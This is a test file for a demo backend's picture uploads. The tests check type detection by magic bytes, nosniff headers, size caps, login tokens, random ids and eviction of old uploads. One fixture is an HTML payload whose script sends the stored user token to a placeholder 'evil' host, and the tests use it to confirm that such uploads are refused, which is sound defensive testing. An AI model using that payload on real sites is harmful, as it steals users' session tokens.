// @vitest-environment node
import { describe, expect, it } from 'vitest'
import { createBackend, type DemoBackend } from '../app'
import { get, post, postModule, TOKEN } from '../testRequests'
import { UPLOAD_MAX_BYTES, UPLOADS_TOTAL_MAX_BYTES } from './shell'

const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]
const JPEG = [0xff, 0xd8, 0xff, 0xe0, 0, 0x10]
const GIF = [...'GIF89a'].map((c) => c.charCodeAt(0))
const WEBP = [...'RIFF\0\0\0\0WEBPVP8 '].map((c) => c.charCodeAt(0))
const HTML = [...'<script>fetch("//evil/?"+localStorage.getItem("brivo:USER_TOKEN"))</script>'].map((c) => c.charCodeAt(0))

/** A PNG signature padded to `size` bytes. */
function png(size: number): Uint8Array {
  const bytes = new Uint8Array(size)
  bytes.set(PNG)
  return bytes
}

const file = (bytes: number[] | Uint8Array, name: string, type: string) => {
  const form = new FormData()
  form.append('file', new File([Uint8Array.from(bytes)], name, { type }))
  return form
}

const common = (backend: DemoBackend, form: FormData, token = TOKEN) =>
  post(backend, '/api/common/upload', form, token ? { token } : {})
const modulePicture = (backend: DemoBackend, form: FormData) => postModule(backend, 'url3', 'Public&a=uploadImg', form)

/** The path of a stored picture, from either upload's reply. */
const pathOf = (json: Record<string, unknown> | undefined) => new URL(String((json?.data as { url: string }).url)).pathname

describe('picture uploads', () => {
  it.each([
    ['a PNG', PNG, 'a.png', 'image/png', 'image/png'],
    ['a JPEG sent as text/html', JPEG, 'x.html', 'text/html', 'image/jpeg'],
    ['a GIF sent with no type', GIF, 'x', '', 'image/gif'],
    ['a WebP', WEBP, 'a.webp', 'image/webp', 'image/webp'],
  ])('%s is kept and served as its real picture type, not sniffed, shown inline', async (_, bytes, name, declared, served) => {
    const backend = createBackend()
    for (const upload of [common, modulePicture]) {
      const a = await upload(backend, file(bytes, name, declared))
      expect(a.json).toMatchObject({ msg: '上传成功', data: { url: expect.stringMatching(/\/uploads\/[0-9a-f]{32}$/) } })
      const res = await backend.fetch(new Request(`http://localhost:3000${pathOf(a.json)}`))
      expect([
        res.headers.get('content-type'),
        res.headers.get('x-content-type-options'),
        res.headers.get('content-disposition'),
      ]).toEqual([served, 'nosniff', 'inline'])
      expect(new Uint8Array(await res.arrayBuffer())).toEqual(Uint8Array.from(bytes))
    }
  })

  it.each([
    ['an HTML page sent as a picture', file(HTML, 'x.html', 'image/png'), '只能上传JPG、PNG、GIF或WebP图片'],
    ['an HTML page sent as itself', file(HTML, 'x.html', 'text/html'), '只能上传JPG、PNG、GIF或WebP图片'],
    [
      'an SVG',
      file(
        [...'<svg xmlns="http://www.w3.org/2000/svg"/>'].map((c) => c.charCodeAt(0)),
        'a.svg',
        'image/svg+xml',
      ),
      '只能上传JPG、PNG、GIF或WebP图片',
    ],
    [
      'a RIFF that is not WebP',
      file(
        [...'RIFF\0\0\0\0WAVEfmt '].map((c) => c.charCodeAt(0)),
        'a.webp',
        'image/webp',
      ),
      '只能上传JPG、PNG、GIF或WebP图片',
    ],
    ['a PNG one byte past 10 MB', file(png(UPLOAD_MAX_BYTES + 1), 'big.png', 'image/png'), '图片不能超过10MB'],
    ['no file', new FormData(), '请选择图片'],
  ])('%s is refused in each upload envelope and nothing is kept', async (_, form, msg) => {
    const backend = createBackend()
    expect((await common(backend, form)).json).toMatchObject({ code: 0, msg })
    expect((await modulePicture(backend, form)).json).toMatchObject({ status: 0, msg })
    expect(backend.state.uploads.size).toBe(0)
  })

  it('the common upload wants a member token; the module upload keeps its wire form without one', async () => {
    const backend = createBackend()
    expect((await common(backend, file(PNG, 'a.png', 'image/png'), '')).json).toMatchObject({ code: 0, msg: '请先登录' })
    expect((await common(backend, file(PNG, 'a.png', 'image/png'), 'forged')).json).toMatchObject({ code: 0, msg: '请先登录' })
    const ok = await common(backend, file(PNG, 'a.png', 'image/png'))
    expect(ok.json).toEqual({
      code: 1,
      msg: '上传成功',
      data: { url: expect.any(String) },
      url: (ok.json?.data as { url: string }).url,
    })
    expect((await modulePicture(backend, file(PNG, 'a.png', 'image/png'))).json).toEqual({
      status: 1,
      msg: '上传成功',
      data: { url: expect.any(String) },
    })
  })

  it('ids do not run in sequence, so pictures cannot be listed by counting', async () => {
    const backend = createBackend()
    const ids = []
    for (let i = 0; i < 3; i++) ids.push(pathOf((await modulePicture(backend, file(PNG, 'a.png', 'image/png'))).json))
    expect(new Set(ids).size).toBe(3)
    expect((await get(backend, '/uploads/u1001')).status).toBe(404)
  })

  it(`past ${UPLOADS_TOTAL_MAX_BYTES / 1024 / 1024} MB in all the oldest pictures go`, async () => {
    const backend = createBackend()
    const nine = 9 * 1024 * 1024
    const held = Math.floor(UPLOADS_TOTAL_MAX_BYTES / nine)
    for (let i = 0; i < held; i++) backend.state.uploads.set(`old${i}`, { id: `old${i}`, type: 'image/png', bytes: png(nine) })
    const a = await modulePicture(backend, file(png(nine), 'a.png', 'image/png'))
    const kept = [...backend.state.uploads.values()].reduce((n, u) => n + u.bytes.byteLength, 0)
    expect(kept).toBeLessThanOrEqual(UPLOADS_TOTAL_MAX_BYTES)
    expect([backend.state.uploads.has('old0'), backend.state.uploads.has(`old${held - 1}`)]).toEqual([false, true])
    expect((await get(backend, pathOf(a.json))).status).toBe(200)
  })
})
